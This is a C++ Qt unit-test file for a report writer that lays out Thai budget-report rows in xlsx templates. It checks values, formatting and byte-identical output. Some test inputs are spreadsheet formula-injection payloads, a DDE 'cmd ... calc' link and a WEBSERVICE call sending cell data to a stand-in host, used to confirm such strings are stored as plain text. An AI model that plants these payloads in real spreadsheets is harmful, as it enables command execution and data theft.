// The rows of a report as a SheetImage: what it reads back, and that its
// fast writing (typed setters, runs of numbers in one call) leaves the same
// workbook as the plain one SETCELLS per cell: the same image is written both
// ways into copies of one template and every part of the two saved files
// (sheet, styles, workbook with its print areas) must be the same bytes.
#include "openpyxl_dump.h"

#include "foundation/xlsx/package.h"
#include "foundation/xlsx/reader.h"
#include "reports/common/spreadsheetcomponent.h"
#include "foundation/xlsx/workbook.h"
#include "reports/core/sheetimage.h"

#include <QDate>
#include <QTemporaryDir>
#include <QtTest>

#include <cmath>
#include <functional>
#include <limits>
#include <memory>
#include <vector>

using Layout = std::function<void(SheetImage &)>;
Q_DECLARE_METATYPE(Layout)

namespace {

QString builtTemplate(const QString &name)
{
    return qEnvironmentVariable("BUDGET_BINARY_DIR") + QStringLiteral("/reports_out/") + name;
}

// A report-like block: a bold header row with sums written after its detail
// rows (as a control break writes them), detail rows of a text and amounts,
// an outline group per header.
void block(SheetImage &image, int first, int details, int columns)
{
    image.set(first, 1, QStringLiteral("      + หน่วยงาน %1").arg(first));
    image.bold(first, 1, columns);
    for (int k = 1; k <= details; ++k) {
        image.set(first + k, 2, QStringLiteral("    - กิจกรรม %1 (2101%2)").arg(k).arg(first + k));
        for (int c = 3; c <= columns; ++c)
            image.set(first + k, c, double((first + k) * 100 + c) / 8.0);
    }
    for (int c = 3; c <= columns; ++c)
        image.set(first, c, double(first * 7 + c) * 1.25);
    image.group(first + 1, first + details);
}

} // namespace

class TstSheetImage : public QObject
{
    Q_OBJECT

private slots:
    void readBack();
    void copiesAndMoves_data();
    void copiesAndMoves();
    void textsKeepWhatWasWritten();
    void sameWorkbookBothWays_data();
    void sameWorkbookBothWays();
    void outsideTheSheet();
    void runsAndJoinedTexts_data();
    void runsAndJoinedTexts();
    void dataTextsStayTexts_data();
    void dataTextsStayTexts();
};

void TstSheetImage::readBack()
{
    SheetImage image;
    QCOMPARE(image.lastRow(), 0);
    QCOMPARE(image.lastColumn(), 0);
    image.set(7, 3, 12.5);
    image.set(7, 1, QStringLiteral("ก"));          // written left of an earlier cell
    image.set(7, 2, 4);                            // a whole number keeps its kind
    image.set(9, 5, Value(QDate(2019, 10, 1)));
    image.set(9, 6, QString());                    // an empty text reads as no value
    image.set(9, 7, Value());
    image.bold(8, 2, 4);                           // bold only
    image.set(7, 3, QStringLiteral("ทับ"));        // a number overwritten by a text
    image.set(7, 1, 3.0);                          // and a text by a number
    image.group(8, 9);
    image.group(9, 9);
    image.setRowHeight(8, 51);
    image.setRowHeight(8, 72);                     // the last height counts

    QCOMPARE(image.value(7, 1), Value(3.0));
    QCOMPARE(image.value(7, 1).typeId(), int(QMetaType::Double));
    QCOMPARE(image.value(7, 2).typeId(), int(QMetaType::Int));
    QCOMPARE(image.value(7, 2).toInt(), 4);
    QCOMPARE(image.value(7, 3), Value(QStringLiteral("ทับ")));
    QCOMPARE(image.value(9, 5), Value(QDate(2019, 10, 1)));
    QVERIFY(!image.value(9, 6).isValid());
    QVERIFY(!image.value(9, 7).isValid());
    QVERIFY(!image.value(8, 2).isValid());
    QVERIFY(!image.value(7, 4).isValid());
    QVERIFY(!image.value(100, 1).isValid());
    QVERIFY(image.isBold(8, 2) && image.isBold(8, 4));
    QVERIFY(!image.isBold(8, 5) && !image.isBold(7, 1));
    QCOMPARE(image.outlineLevel(7), 0);
    QCOMPARE(image.outlineLevel(8), 1);
    QCOMPARE(image.outlineLevel(9), 2);
    QCOMPARE(image.rowHeight(8), 72.0);
    QCOMPARE(image.rowHeight(7), 0.0);
    QCOMPARE(image.lastRow(), 9);
    QCOMPARE(image.lastColumn(), 7);
}

// An image keeps its texts in memory of its own: a copy, a move or an
// assignment must leave every image reading what was written into it, also
// after the image it came from is gone or changed.
namespace {

// Row 3: a Thai text, a number, a whole number, an empty text, a date; row 4
// made bold only (columns 1 to 2); row 5: a text over a number, 49.5 pt
// high; group 3..5.
void smallImage(SheetImage &im)
{
    im.set(3, 1, QStringLiteral("    - กิจกรรมย่อย (21010101001)"));
    im.set(3, 2, 1234.5);
    im.set(3, 3, 7);
    im.set(3, 4, QString());
    im.set(3, 5, Value(QDate(2019, 9, 30)));
    im.bold(4, 1, 2);
    im.set(5, 2, 8.25);
    im.set(5, 2, QStringLiteral("*** รวม ***"));
    im.group(3, 5);
    im.setRowHeight(5, 49.5);
}

void checkSmallImage(const SheetImage &im)
{
    QCOMPARE(im.value(3, 1), Value(QStringLiteral("    - กิจกรรมย่อย (21010101001)")));
    QCOMPARE(im.value(3, 2), Value(1234.5));
    QCOMPARE(im.value(3, 3).typeId(), int(QMetaType::Int));
    QCOMPARE(im.value(3, 3).toInt(), 7);
    QVERIFY(!im.value(3, 4).isValid());
    QCOMPARE(im.value(3, 5), Value(QDate(2019, 9, 30)));
    QVERIFY(im.isBold(4, 1) && im.isBold(4, 2) && !im.isBold(3, 1));
    QCOMPARE(im.value(5, 2), Value(QStringLiteral("*** รวม ***")));
    QCOMPARE(im.outlineLevel(4), 1);
    QCOMPARE(im.rowHeight(5), 49.5);
    QCOMPARE(im.rowHeight(3), 0.0);
    QCOMPARE(im.lastRow(), 5);
    QCOMPARE(im.lastColumn(), 5);
}

} // namespace

void TstSheetImage::copiesAndMoves_data()
{
    QTest::addColumn<int>("how");
    QTest::newRow("copied, the original gone") << 0;
    QTest::newRow("copy-assigned over another image") << 1;
    QTest::newRow("moved") << 2;
    QTest::newRow("move-assigned over another image") << 3;
    QTest::newRow("assigned to itself") << 4;
    QTest::newRow("copied, the original written over") << 5;
}

void TstSheetImage::copiesAndMoves()
{
    QFETCH(int, how);
    SheetImage other;
    other.set(9, 9, QStringLiteral("ค่าเก่า"));
    other.set(2, 1, 5.0);
    SheetImage result;
    {
        auto original = std::make_unique<SheetImage>();
        smallImage(*original);
        switch (how) {
        case 0:
            result = SheetImage(*original); // the copy constructor, then a move
            break;
        case 1:
            result = other;
            result = *original;
            break;
        case 2: {
            SheetImage moved(std::move(*original));
            result = moved;
            break;
        }
        case 3:
            result = other;
            result = std::move(*original);
            break;
        case 4: {
            SheetImage &same = *original;
            *original = same;
            result = *original;
            break;
        }
        case 5: {
            const SheetImage copy(*original);
            original->set(3, 1, QStringLiteral("เปลี่ยน"));
            original->set(5, 2, 1.0);
            QCOMPARE(original->value(3, 1), Value(QStringLiteral("เปลี่ยน")));
            result = copy;
            break;
        }
        }
        // The original goes; its memory may be taken by anything now.
        original.reset();
        std::vector<QString> churn;
        for (int i = 0; i < 1000; ++i)
            churn.push_back(QStringLiteral("xxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxx %1").arg(i));
    }
    checkSmallImage(result);
    QVERIFY(!result.value(9, 9).isValid()); // nothing of the image assigned over
    QVERIFY(!result.value(2, 1).isValid());
    // The result still takes new cells.
    result.set(6, 1, QStringLiteral("ต่อ"));
    QCOMPARE(result.value(6, 1), Value(QStringLiteral("ต่อ")));
    QCOMPARE(other.value(9, 9), Value(QStringLiteral("ค่าเก่า")));
}

// A text is kept as it was when written, whether the image copied it (a
// text of the caller's own) or refers to it (a text shared with a row set):
// the caller's strings changed or gone afterwards change nothing.
void TstSheetImage::textsKeepWhatWasWritten()
{
    SheetImage image;
    {
        QString shared = QStringLiteral("รหัส ") + QString::number(2101);
        const QString holder = shared; // as a row set holds its values
        image.set(1, 1, shared);       // shared: kept by reference
        shared.append(QStringLiteral(" ต่อท้าย")); // the caller's copy detaches
        QString own = QStringLiteral("ชื่อ ") + QString::number(7);
        image.set(1, 2, own);          // the caller's own: copied
        own[0] = QLatin1Char('X');
        own.clear();
        image.set(1, 3, QStringLiteral("ตัวอักษรคงที่")); // a literal
        image.set(2, 1, holder);
    }
    std::vector<QString> churn; // memory freed above taken again
    for (int i = 0; i < 2000; ++i)
        churn.push_back(QStringLiteral("yyyyyyyyyyyyyyyyyyyyyyyyyyyyyy %1").arg(i));
    QCOMPARE(image.value(1, 1), Value(QStringLiteral("รหัส 2101")));
    QCOMPARE(image.value(1, 2), Value(QStringLiteral("ชื่อ 7")));
    QCOMPARE(image.value(1, 3), Value(QStringLiteral("ตัวอักษรคงที่")));
    QCOMPARE(image.value(2, 1), Value(QStringLiteral("รหัส 2101")));
    const SheetImage copy(image);
    image = SheetImage();
    QCOMPARE(copy.value(1, 1), Value(QStringLiteral("รหัส 2101")));
    QCOMPARE(copy.value(1, 3), Value(QStringLiteral("ตัวอักษรคงที่")));
}

void TstSheetImage::sameWorkbookBothWays_data()
{
    QTest::addColumn<QString>("templateName");
    QTest::addColumn<int>("insertAt");
    QTest::addColumn<int>("insertCount");
    QTest::addColumn<Layout>("layout");

    // Plan and result's shape: 23 columns, blocks of a header and details.
    QTest::newRow("blocks of 23 columns") << QStringLiteral("BGReport7.xlsx") << 6 << 60 << Layout([](SheetImage &im) {
        im.set(2, 1, QStringLiteral("ประจำปีงบประมาณ 2562 รายงาน ณ วันที่ : 15/12/2562"));
        for (int first = 5; first < 60; first += 12)
            block(im, first, 10, 23);
        im.group(6, 40); // a group around groups: level 2
        im.set(70, 2, QStringLiteral("*** รวม ***"));
        for (int c = 3; c <= 23; ++c)
            im.set(70, c, 1e6 + c);
    });
    // Every kind of value, gaps in the runs of numbers, cells overwritten,
    // bold-only cells over the template's own text, rows below the block and
    // columns beyond the template's.
    QTest::newRow("every kind of value") << QStringLiteral("BGReport7.xlsx") << 6 << 20 << Layout([](SheetImage &im) {
        im.set(5, 3, 1.5);
        im.set(5, 4, -0.0);
        im.set(5, 6, 1e-7);          // a gap at column 5
        im.set(5, 7, 123456789.125);
        im.set(5, 8, std::numeric_limits<double>::quiet_NaN());
        im.set(5, 9, std::numeric_limits<double>::infinity());
        im.set(5, 10, 2.0);
        im.set(6, 1, QStringLiteral("=SUM(C5:D5)"));
        im.set(6, 2, QStringLiteral("=cmd|' /c calc'!A1")); // a link to a program stays text
        im.set(6, 3, QStringLiteral("="));
        im.set(6, 4, QStringLiteral("a < b & \"c\" _x0041_ \x01"));
        im.set(6, 5, QString());
        im.set(7, 1, Value());
        im.set(7, 2, 42);
        im.set(7, 3, qint64(9007199254740993));
        im.set(7, 4, true);
        im.set(7, 5, Value(QDate(2019, 9, 30)));
        im.set(7, 6, Value(float(2.5)));
        im.set(8, 3, 1.0);
        im.set(8, 3, QStringLiteral("ข้อความแทนตัวเลข"));
        im.set(8, 3, 9.75);
        im.set(8, 4, QStringLiteral("ข้อความ"));
        im.set(8, 4, Value(7));
        im.bold(1, 1, 3);           // the template's title row, values kept
        im.bold(3, 1, 23);          // the column headings
        im.bold(9, 2, 5);
        im.set(9, 4, 10.0);
        im.set(30, 30, 1.0);        // beyond the template's columns
        im.set(30, 28, QStringLiteral("ซ้าย"));
        im.set(40, 1, QString());   // clears nothing that is there
        im.group(8, 9);
        im.group(30, 30);
    });
    QTest::newRow("header sums after the details") << QStringLiteral("BGReport7.xlsx") << 6 << 0 << Layout([](SheetImage &im) {
        block(im, 5, 3, 23);
        block(im, 9, 2, 12);
    });
    // Rows of several lines in the detailed action plan: heights of their
    // own on prepared rows and on inserted ones (which share the height of
    // the row above them until they get their own).
    QTest::newRow("rows of several lines") << QStringLiteral("IBGReport83.xlsx") << 10 << 30 << Layout([](SheetImage &im) {
        for (int row = 5; row < 70; row += 3) {
            im.set(row, 8, QStringLiteral("  - %1 กิจกรรม").arg(row));
            im.set(row, 9, 1000.0 + row);
            im.set(row, 14, QStringLiteral("บรรทัดที่หนึ่ง\nบรรทัดที่สอง"));
        }
        im.setRowHeight(8, 49.5);
        im.setRowHeight(11, 72);
        im.setRowHeight(12, 95.25); // inserted
        im.setRowHeight(68, 409);
    });
    // Form 301's template and layout width.
    QTest::newRow("form 301 template") << QStringLiteral("BGReport9.xlsx") << 6 << 40 << Layout([](SheetImage &im) {
        for (int first = 5; first < 45; first += 8)
            block(im, first, 6, 29);
    });
}

void TstSheetImage::sameWorkbookBothWays()
{
    QFETCH(QString, templateName);
    QFETCH(int, insertAt);
    QFETCH(int, insertCount);
    QFETCH(Layout, layout);

    SheetImage image;
    layout(image);
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString source = builtTemplate(templateName);
    QVERIFY2(QFileInfo::exists(source), qPrintable(source));
    const QString fast = dir.filePath(QStringLiteral("fast.xlsx"));
    const QString plain = dir.filePath(QStringLiteral("plain.xlsx"));
    for (const QString &copy : {fast, plain}) {
        SpreadsheetComponent sheet;
        sheet.FILEOPEN(source, copy, QStringLiteral("Sheet1"));
        sheet.INSERTROWS(insertAt, insertCount);
        if (copy == fast)
            image.writeTo(sheet);
        else
            image.writeCellByCell(sheet);
        QVERIFY(sheet.SETVISIBLE(false));
    }

    const xlsx::Package a = xlsx::Package::fromFile(fast);
    const xlsx::Package b = xlsx::Package::fromFile(plain);
    QCOMPARE(a.parts().size(), b.parts().size());
    for (size_t i = 0; i < a.parts().size(); ++i) {
        const auto &pa = a.parts()[i];
        const auto &pb = b.parts()[i];
        QCOMPARE(QString::fromStdString(pa.name), QString::fromStdString(pb.name));
        if (pa.data != pb.data) {
            size_t at = 0;
            while (at < pa.data.size() && at < pb.data.size() && pa.data[at] == pb.data[at])
                ++at;
            QFAIL(qPrintable(QStringLiteral("%1 differs at byte %2: ...%3 against ...%4")
                                 .arg(QString::fromStdString(pa.name))
                                 .arg(at)
                                 .arg(QString::fromUtf8(pa.data.substr(at > 40 ? at - 40 : 0, 120)),
                                      QString::fromUtf8(pb.data.substr(at > 40 ? at - 40 : 0, 120)))));
        }
    }

    // The image did land: a few cells, bold, outline levels and row heights
    // read back; the rows without a height of the image's keep those of the
    // template with the rows inserted.
    const auto wb = xlsx::Workbook::fromFile(fast, QStringLiteral("Sheet1"));
    const auto before = xlsx::Workbook::fromFile(source, QStringLiteral("Sheet1"));
    if (insertCount > 0)
        before->insertRows(insertAt, insertCount);
    int checked = 0;
    for (int row = 1; row <= image.lastRow(); ++row) {
        for (int column = 1; column <= image.lastColumn(); ++column) {
            const Value v = image.value(row, column);
            if (v.typeId() != QMetaType::Double || !std::isfinite(v.toDouble()))
                continue;
            const xlsx::Cell *cell = wb->cell(row, column);
            QVERIFY2(cell, qPrintable(QStringLiteral("no cell at %1,%2").arg(row).arg(column)));
            QCOMPARE(int(cell->kind), int(xlsx::Cell::Kind::Number));
            QCOMPARE(cell->number, v.toDouble());
            QCOMPARE(wb->isBoldStyle(cell->style), image.isBold(row, column));
            ++checked;
        }
        if (image.outlineLevel(row) > 0) {
            QVERIFY(wb->row(row));
            QCOMPARE(wb->row(row)->outlineLevel, image.outlineLevel(row));
        }
        if (image.rowHeight(row) > 0) {
            QCOMPARE(wb->rowHeight(row), image.rowHeight(row));
            QVERIFY(wb->row(row)->customHeight);
        } else {
            QCOMPARE(wb->rowHeight(row), before->rowHeight(row));
        }
    }
    QVERIFY(checked > 0);
}

void TstSheetImage::outsideTheSheet()
{
    SheetImage image;
    QVERIFY_THROWS_EXCEPTION(std::out_of_range, image.set(0, 1, 1.0));
    QVERIFY_THROWS_EXCEPTION(std::out_of_range, image.set(1, 0, QStringLiteral("x")));
    QVERIFY_THROWS_EXCEPTION(std::out_of_range, image.set(1, -3, Value(1)));
    QVERIFY_THROWS_EXCEPTION(std::out_of_range, image.bold(-1, 1, 2));
    QVERIFY_THROWS_EXCEPTION(std::out_of_range, image.setRowHeight(0, 25.5));
    const double numbers[] = {1.0, 2.0};
    QVERIFY_THROWS_EXCEPTION(std::out_of_range, image.setNumbers(0, 3, numbers, 2));
    QVERIFY_THROWS_EXCEPTION(std::out_of_range, image.setNumbers(1, 0, numbers, 2));
    QVERIFY_THROWS_EXCEPTION(std::out_of_range, image.setJoined(1, 0, {u"x"}));
    QCOMPARE(image.lastRow(), 0);
}

// A run of numbers (setNumbers) and a text joined from parts (setJoined)
// leave the image that set() of each number and of the whole text leaves:
// every cell's value and kind, bold, the last row and column, and the cells
// written afterwards. Each case lays out one image both ways.
void TstSheetImage::runsAndJoinedTexts_data()
{
    QTest::addColumn<Layout>("fast");
    QTest::addColumn<Layout>("plain");

    const double n[] = {1.25, -0.0, 1e-7, 123456789.125, std::numeric_limits<double>::quiet_NaN(), 3.0, 4.5, 5.0};
    const int k = int(std::size(n));
    const auto each = [n](SheetImage &im, int row, int first, int count) {
        for (int i = 0; i < count; ++i)
            im.set(row, first + i, n[i]);
    };
    // Rows of a text and a run, row after row, as a report writes them.
    QTest::newRow("a text, then the run") << Layout([n, k](SheetImage &im) {
        for (int row = 5; row < 9; ++row) {
            im.setJoined(row, 2, {u"    - ", u"งานย่อย", u" (", u"1A01", u")"});
            im.setNumbers(row, 3, n, k);
        }
    }) << Layout([each, k](SheetImage &im) {
        for (int row = 5; row < 9; ++row) {
            im.set(row, 2, QStringLiteral("    - งานย่อย (1A01)"));
            each(im, row, 3, k);
        }
    });
    // A row not written yet, a row that has no room for the run, a run
    // wider than any row so far.
    QTest::newRow("new rows and wide runs") << Layout([n, k](SheetImage &im) {
        im.setNumbers(3, 1, n, k);
        im.set(4, 1, 1.0);
        im.setNumbers(4, 2, n, k);
        im.setNumbers(4, 20, n, k);
        im.setNumbers(9, 2, n, 1);
    }) << Layout([each, k](SheetImage &im) {
        each(im, 3, 1, k);
        im.set(4, 1, 1.0);
        each(im, 4, 2, k);
        each(im, 4, 20, k);
        each(im, 9, 2, 1);
    });
    // Over cells already written (a text, another value, a bold cell), to
    // the left of the row's cells, and nothing at all.
    QTest::newRow("over and before written cells") << Layout([n, k](SheetImage &im) {
        im.set(5, 4, QStringLiteral("ข้อความ"));
        im.set(5, 5, Value(QDate(2019, 9, 30)));
        im.bold(5, 6, 6);
        im.set(5, 12, 7.0);
        im.setNumbers(5, 3, n, k);
        im.set(6, 10, 1.0);
        im.setNumbers(6, 2, n, 3);
        im.setNumbers(6, 2, n, 0);
        im.setNumbers(7, 2, n, -1);
    }) << Layout([each, k](SheetImage &im) {
        im.set(5, 4, QStringLiteral("ข้อความ"));
        im.set(5, 5, Value(QDate(2019, 9, 30)));
        im.bold(5, 6, 6);
        im.set(5, 12, 7.0);
        each(im, 5, 3, k);
        im.set(6, 10, 1.0);
        each(im, 6, 2, 3);
    });
    // Joined texts: empty (reads as none), one part, empty parts, over a
    // number and another value, on a bold cell, then overwritten.
    QTest::newRow("joined texts") << Layout([](SheetImage &im) {
        im.setJoined(5, 1, {});
        im.setJoined(5, 2, {QStringView(), u""});
        im.setJoined(5, 3, {u"เดียว"});
        im.set(6, 1, 2.5);
        im.setJoined(6, 1, {u"", u"    ", QStringView(), u"คณะ"});
        im.set(6, 2, Value(7));
        im.setJoined(6, 2, {u"a", u"b"});
        im.bold(7, 1, 2);
        im.setJoined(7, 2, {u"      + ", u"ภาค"});
        im.setJoined(8, 1, {u"x"});
        im.set(8, 1, 3.0);
    }) << Layout([](SheetImage &im) {
        im.set(5, 1, QString());
        im.set(5, 2, QString());
        im.set(5, 3, QStringLiteral("เดียว"));
        im.set(6, 1, 2.5);
        im.set(6, 1, QStringLiteral("    คณะ"));
        im.set(6, 2, Value(7));
        im.set(6, 2, QStringLiteral("ab"));
        im.bold(7, 1, 2);
        im.set(7, 2, QStringLiteral("      + ภาค"));
        im.set(8, 1, QStringLiteral("x"));
        im.set(8, 1, 3.0);
    });
}

void TstSheetImage::runsAndJoinedTexts()
{
    QFETCH(Layout, fast);
    QFETCH(Layout, plain);
    SheetImage a, b;
    fast(a);
    plain(b);
    // The next cells of a row go where they would have gone.
    for (SheetImage *im : {&a, &b}) {
        im->set(5, 30, QStringLiteral("ต่อท้าย"));
        im->set(6, 29, 9.0);
    }
    QCOMPARE(a.lastRow(), b.lastRow());
    QCOMPARE(a.lastColumn(), b.lastColumn());
    for (int row = 1; row <= b.lastRow() + 1; ++row) {
        for (int column = 1; column <= b.lastColumn() + 1; ++column) {
            const Value x = a.value(row, column), y = b.value(row, column);
            const QByteArray where = QByteArray::number(row) + "," + QByteArray::number(column);
            QVERIFY2(x.typeId() == y.typeId() && x.isNull() == y.isNull(), where.constData());
            if (y.typeId() == QMetaType::Double) {
                const double dx = x.toDouble(), dy = y.toDouble();
                QVERIFY2((std::isnan(dx) && std::isnan(dy)) || (dx == dy && std::signbit(dx) == std::signbit(dy)),
                         where.constData());
            } else {
                QVERIFY2(x == y, where.constData());
            }
            QVERIFY2(a.isBold(row, column) == b.isBold(row, column), where.constData());
        }
    }
}

// A text from the data goes into its cell as that text, whatever it begins
// with, on every way into the image (a text, a value, joined parts) and both
// ways into the workbook; the formula that the report makes itself stays a
// formula. Read back with our reader and with openpyxl.
void TstSheetImage::dataTextsStayTexts_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<bool>("cellByCell");
    const char *const texts[] = {
        "=1+1",
        "=HYPERLINK(\"http://example.com/a\",\"เปิด\")",
        "=WEBSERVICE(\"http://example.com/?d=\"&C5)",
        "+1+1",
        "-1+2",
        "@SUM(C5:C6)",
        "=cmd|' /C calc'!A0",
    };
    for (const char *t : texts) {
        QTest::addRow("%s, typed setters", t) << QString::fromUtf8(t) << false;
        QTest::addRow("%s, cell by cell", t) << QString::fromUtf8(t) << true;
    }
}

void TstSheetImage::dataTextsStayTexts()
{
    QFETCH(QString, text);
    QFETCH(bool, cellByCell);
    // The text as a row set holds it (shared), as the caller's own (copied),
    // as a value, as the last part and as the first part of a joined text.
    const QString shared = text;
    const QString joinedFirst = text + QStringLiteral(" (2101)");
    SheetImage image;
    image.set(5, 1, shared);
    image.set(5, 2, QString(text.constData(), text.size()));
    image.set(5, 3, Value(text));
    image.setJoined(5, 4, {u"    - ", text});
    image.setJoined(5, 5, {text, u" (2101)"});
    image.setFormula(5, 6, QStringLiteral("=C6+D6"));
    QVERIFY(!image.isFormula(5, 1) && image.isFormula(5, 6));
    const QStringList want{text, text, text, QStringLiteral("    - ") + text, joinedFirst};

    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString path = dir.filePath(QStringLiteral("texts.xlsx"));
    {
        SpreadsheetComponent sheet;
        sheet.FILEOPEN(builtTemplate(QStringLiteral("BGReport7.xlsx")), path, QStringLiteral("Sheet1"));
        if (cellByCell)
            image.writeCellByCell(sheet);
        else
            image.writeTo(sheet);
        QVERIFY(sheet.SETVISIBLE(false));
    }
    xlsx::Reader book(path);
    QVERIFY2(book.isOpen(), qPrintable(book.errorString()));
    for (int c = 1; c <= 5; ++c) {
        QCOMPARE(book.type(5, c), xlsx::Reader::CellType::Text);
        QCOMPARE(book.formula(5, c), QString());
        QCOMPARE(book.value(5, c), Value(want[c - 1]));
    }
    QCOMPARE(book.type(5, 6), xlsx::Reader::CellType::Formula);
    QCOMPARE(book.formula(5, 6), QStringLiteral("=C6+D6"));

    OpenpyxlDump dump(path);
    if (!dump.available())
        QSKIP(qPrintable(dump.skipReason()));
    QVERIFY2(dump.ok(), qPrintable(dump.error()));
    for (int c = 1; c <= 5; ++c) {
        const QJsonObject cell = dump.cell(QLatin1Char(char('A' + c - 1)) + QStringLiteral("5"));
        QCOMPARE(cell.value(QStringLiteral("type")).toString(), QStringLiteral("s"));
        QCOMPARE(cell.value(QStringLiteral("value")).toString(), want[c - 1]);
    }
    QCOMPARE(dump.cell(QStringLiteral("F5")).value(QStringLiteral("type")).toString(), QStringLiteral("f"));
}

QTEST_GUILESS_MAIN(TstSheetImage)
#include "tst_sheetimage.moc"
